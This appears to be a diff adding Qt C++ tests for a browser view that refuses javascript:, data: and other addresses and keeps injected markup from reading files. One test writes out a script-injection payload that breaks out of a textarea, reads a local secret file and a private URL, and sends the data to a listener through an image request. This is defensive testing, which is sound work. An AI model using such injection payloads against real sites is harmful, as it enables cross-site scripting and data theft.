@@ -15,6 +15,7 @@
 #include <QSignalSpy>
 #include <QStringList>
 #include <QTcpServer>
+#include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QWebEngineView>
@@ -402,6 +403,97 @@ private slots:
         QVERIFY(view->TransferFailed());
         QVERIFY(!view->LoadComplete());
         QCOMPARE(log.count("ready"), 0);
+    }
+
+    // What each kind of browser view loads: the program's own view local
+    // files and web pages, the manual window's web pages only; neither a
+    // "javascript:" address nor any other. A refused address is a failed
+    // transfer.
+    void refusedAddresses_data()
+    {
+        QTest::addColumn<bool>("ownPages");
+        QTest::addColumn<QString>("address");
+        QTest::addColumn<bool>("loads");
+        const QString local = FileUrlForPath(temp.filePath("shown.htm"));
+        const QString web = server.url("/engine/ok/shown");
+        const struct {
+            const char *name;
+            QString address;
+            bool own, manual;
+        } rows[] = {
+            {"local file", local, true, false},
+            {"web page", web, true, true},
+            {"javascript", "javascript:document.title='ran'", false, false},
+            {"javascript, upper case", "JAVASCRIPT:document.title='ran'", false, false},
+            {"data", "data:text/html,<title>ran</title>", false, false},
+            {"about", "about:blank", false, false},
+            {"ftp", "ftp://127.0.0.1/", false, false},
+        };
+        for (const auto &r : rows) {
+            QTest::newRow(qPrintable(QString("own pages, %1").arg(r.name))) << true << r.address << r.own;
+            QTest::newRow(qPrintable(QString("web pages, %1").arg(r.name))) << false << r.address << r.manual;
+        }
+    }
+    void refusedAddresses()
+    {
+        QFETCH(bool, ownPages);
+        QFETCH(QString, address);
+        QFETCH(bool, loads);
+        QVERIFY(WriteFile(temp.filePath("shown.htm"), "<html><title>local</title><body>Local</body></html>"));
+        std::unique_ptr<BrowserView> view(
+            new BrowserView(window.get(), nullptr, ownPages ? BrowserView::Shows::OwnPages : BrowserView::Shows::WebPages));
+        EventLog log(view.get());
+        view->LoadUrl(address);
+        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
+        QCOMPARE(view->TransferFailed(), !loads);
+        QCOMPARE(view->LoadComplete(), loads);
+        QVERIFY(view->webView()->page()->title() != "ran");
+    }
+
+    // A local page of the program holds text from scripts and from the user
+    // unescaped. Whatever markup that text brings, the page cannot read a
+    // file or a web address, cannot take the view to another local file,
+    // and nothing it read leaves the machine; it still posts its form.
+    void localPagesReadNothingAndStillPost()
+    {
+        const QByteArray marker = "SECRET-9b2e";
+        QVERIFY(WriteFile(temp.filePath("secret.txt"), marker));
+        const QByteArray secretUrl = FileUrlForPath(temp.filePath("secret.txt")).toUtf8();
+        QTcpServer listener;
+        QVERIFY(listener.listen(QHostAddress::LocalHost, 0));
+        QByteArray heard;
+        connect(&listener, &QTcpServer::newConnection, this, [&] {
+            while (QTcpSocket *socket = listener.nextPendingConnection())
+                connect(socket, &QTcpSocket::readyRead, this, [&heard, socket] { heard += socket->readAll(); });
+        });
+        const QByteArray out = "http://127.0.0.1:" + QByteArray::number(listener.serverPort());
+        const QByteArray injected =
+            "</TEXTAREA><script>var t='';try{var x=new XMLHttpRequest();x.open('GET','" + secretUrl
+            + "',false);x.send();t=x.responseText;}catch(e){}"
+              "try{var y=new XMLHttpRequest();y.open('GET','" + server.url("/engine/ok/private").toUtf8()
+            + "',false);y.send();t+=y.responseText;}catch(e){}"
+              "new Image().src='" + out + "/leak?d='+encodeURIComponent(t);document.title='ran';</script>"
+              "<iframe src=\"" + secretUrl + "\"></iframe>"
+              "<meta http-equiv=\"refresh\" content=\"1;url=" + secretUrl + "\"><TEXTAREA NAME=rest>";
+        std::unique_ptr<BrowserView> view(newBrowser());
+        QVERIFY(loadPage(view.get(), writeFormPage(server.url("/engine/ok/posted"), "POST",
+                                                    "<TEXTAREA NAME=desc>" + injected + "</TEXTAREA>\r\n")));
+        QTest::qWait(1500); // past the page's own refresh
+        QVERIFY(view->webView()->url().path().endsWith("form.htm"));
+        QVERIFY(view->webView()->page()->title() != "ran");
+        QVERIFY(!view->DocumentText().contains(marker));
+
+        EventLog log(view.get());
+        view->SubmitForm();
+        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
+        QCOMPARE(view->HttpStatus(), 200);
+        const auto got = server.received("engine");
+        QCOMPARE(got.size(), 1);
+        QCOMPARE(got[0].path, QString("/engine/ok/posted"));
+        QVERIFY(!got[0].body.contains(marker));
+        for (const ReceivedRequest &r : got)
+            QVERIFY(r.path != "/engine/ok/private");
+        QVERIFY2(!heard.contains(marker) && !heard.contains("/leak"), heard.constData());
     }
 
     // The browser view gives a text document's text, line ends included.
